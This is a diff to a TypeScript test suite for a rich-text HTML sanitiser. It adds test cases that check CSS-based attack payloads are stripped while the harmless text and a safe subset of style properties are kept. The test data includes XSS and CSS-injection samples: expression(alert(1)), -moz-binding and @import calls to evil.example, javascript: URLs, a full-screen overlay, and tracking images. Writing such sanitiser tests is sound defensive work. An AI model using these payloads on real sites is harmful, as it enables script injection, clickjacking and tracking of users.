@@ -49,7 +49,8 @@ function activeParts(root: Element): string[] {
       const name = attr.name.toLowerCase()
       const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
       if (name.startsWith('on')) found.push(`${tag}[${name}]`)
-      if (name === 'style' || name === 'srcdoc' || name === 'action' || name === 'formaction') found.push(`${tag}[${name}]`)
+      if (name === 'srcdoc' || name === 'action' || name === 'formaction') found.push(`${tag}[${name}]`)
+      if (name === 'style' && /url\(|expression|position|behavior|binding|@import|javascript|z-index|display|inset/.test(value)) found.push(`${tag}[style=${attr.value}]`)
       if (/(^|,)(javascript|vbscript|data):/.test(value)) found.push(`${tag}[${name}=${attr.value}]`)
     }
   }
@@ -87,6 +88,51 @@ describe('rich text: nothing in server HTML stays active', () => {
     // what is left of an attack is inert text at most, never an attribute value
     const values = [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.value))
     expect(values.filter((v) => /__xss|alert\(|evil\.example|msgbox/.test(v))).toEqual([])
+  })
+
+  it.each([
+    { name: 'url() in a background', html: '<p style="background:url(https://evil.example/x.png)">好沙发</p>' },
+    { name: 'url() in a colour', html: '<p style="background-color:url(https://evil.example/x.png)">好沙发</p>' },
+    { name: 'an IE expression', html: '<p style="width:expression(alert(1))">好沙发</p>' },
+    { name: 'an escaped expression', html: '<p style="color:e\\78pression(alert(1))">好沙发</p>' },
+    { name: 'a fixed overlay', html: '<p style="position:fixed;inset:0;z-index:9999;background:red">好沙发</p>' },
+    { name: 'behavior', html: '<p style="behavior:url(x.htc)">好沙发</p>' },
+    { name: '-moz-binding', html: '<p style="-moz-binding:url(https://evil.example/x.xml#xss)">好沙发</p>' },
+    { name: '@import in a style', html: '<p style="@import \'https://evil.example/x.css\'; color: red">好沙发</p>' },
+    { name: 'a quoted url', html: '<p style="color:red;background-image:url(\'javascript:alert(1)\')">好沙发</p>' },
+    { name: 'var() and attr()', html: '<p style="color:var(--x);font-size:attr(data-x)">好沙发</p>' },
+    { name: 'a picture over http on another host', html: '<img src="http://evil.example/track.png"><p>好沙发</p>' },
+  ])('style payload, $name: removed, the text stays', async ({ html }) => {
+    const el = await show(html)
+    expect(activeParts(el)).toEqual([])
+    expect(el.textContent).toContain('好沙发')
+    expect(el.innerHTML).not.toMatch(/evil\.example|alert/)
+  })
+
+  it('keeps the safe style subset: alignment, colours, type, spacing; sizes on pictures and tables only', async () => {
+    const el = await show(
+      '<p style="text-align:center; color:#fa436a; font-size:16px; font-weight:bold; font-style:italic; text-decoration:underline; line-height:1.8; margin:0 0 8px; padding-left:4px; position:absolute">居中</p>' +
+        '<p style="width:2000px; background-color:rgb(255, 0, 0)">宽段落</p>' +
+        '<table style="width:100%"><tbody><tr><td style="width:50%; height:20px">格</td></tr></tbody></table>' +
+        '<img src="https://img.example.com/a.png" style="width:300px; height:200px">',
+    )
+    const [centred, wide] = el.querySelectorAll('p')
+    expect(centred.getAttribute('style')).toBe('text-align: center; color: #fa436a; font-size: 16px; font-weight: bold; font-style: italic; text-decoration: underline; line-height: 1.8; margin: 0 0 8px; padding-left: 4px')
+    // a paragraph takes no width of its own; its colour function stays
+    expect(wide.getAttribute('style')).toBe('background-color: rgb(255, 0, 0)')
+    expect(el.querySelector('table')!.getAttribute('style')).toBe('width: 100%')
+    expect(el.querySelector('td')!.getAttribute('style')).toBe('width: 50%; height: 20px')
+    expect(el.querySelector('img')!.getAttribute('style')).toBe('width: 300px; height: 200px')
+  })
+
+  it.each([
+    { src: 'https://img.example.com/p.png', kept: true },
+    { src: '/mall-manage/files/p.png', kept: true },
+    { src: 'http://evil.example/p.png', kept: false },
+    { src: '//evil.example/p.png', kept: false },
+  ])('a picture from $src is kept: $kept', async ({ src, kept }) => {
+    const el = await show(`<img src="${src}" alt="图">`)
+    expect(el.querySelector('img')?.hasAttribute('src')).toBe(kept)
   })
 
   it('keeps ordinary markup: headings, paragraphs, lists, pictures and web links', async () => {
